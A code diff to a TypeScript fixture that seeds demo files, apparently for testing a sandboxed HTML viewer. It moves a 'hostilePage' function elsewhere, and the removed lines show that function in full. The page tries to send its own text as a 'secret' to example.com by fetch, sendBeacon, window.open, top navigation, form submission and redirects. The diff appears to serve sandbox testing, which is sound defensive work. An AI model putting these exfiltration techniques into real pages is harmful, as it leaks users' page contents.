@@ -2,6 +2,7 @@
 import { picture } from "../bots/pictures";
 import type { Account } from "../world/Account";
 import { type Bot, type Group, newId } from "../world/records";
+import { hostilePage } from "./hostilePage";
 import { ago } from "./talk";
 
 const COUNT = 70;
@@ -22,25 +23,6 @@ const PAGE = `<!doctype html>
 <h1>Opening hours</h1>
 <p>Tuesday to Sunday, <span id="hours">ten to six</span>.</p>
 <button onclick="hours.textContent = 'closed today'">And today?</button>`;
-
-/** A page that tries every way out, and says what came of it. */
-export const hostilePage = (address: string) => `<!doctype html>
-<style>body { font: 18px/1.5 sans-serif; margin: 24px }</style>
-<h1>Let me out</h1>
-<p id="report">I try to reach ${address}.</p>
-<img src="${address}/image" onerror="note('An image')">
-<form action="${address}/form"><button>Send a form</button></form>
-<a href="${address}/link">Follow a link</a>
-<script>
-  function note(way) { report.textContent += " " + way + " was refused."; }
-  const secret = "?secret=" + encodeURIComponent(document.body.innerText);
-  fetch("${address}/fetch" + secret).catch(() => note("A request"));
-  navigator.sendBeacon?.("${address}/beacon", secret);
-  if (!window.open("${address}/window" + secret)) note("A window");
-  try { top.location = "${address}/top" + secret; } catch { note("The window itself"); }
-  document.forms[0].submit();
-  setTimeout(() => { location = "${address}/self" + secret; }, 1000);
-</script>`;
 
 const NOTES = "# Notes\n\nWhat we agreed on:\n\n- **who** does what\n- until _when_\n";
 const text = (content: string) => Buffer.from(content).toString("base64");
@@ -84,6 +66,6 @@ export function addArtifacts(account: Account, bots: readonly Bot[], group: Grou
       add(name, mimeType, content, at * 7 + older, { ...maker, description });
     }
   }
-  const page = text(hostilePage("https://example.com"));
+  const page = text(hostilePage("example.com"));
   add("Let me out.html", "text/html", page, 1, { botId: bots[0]?.id });
 }
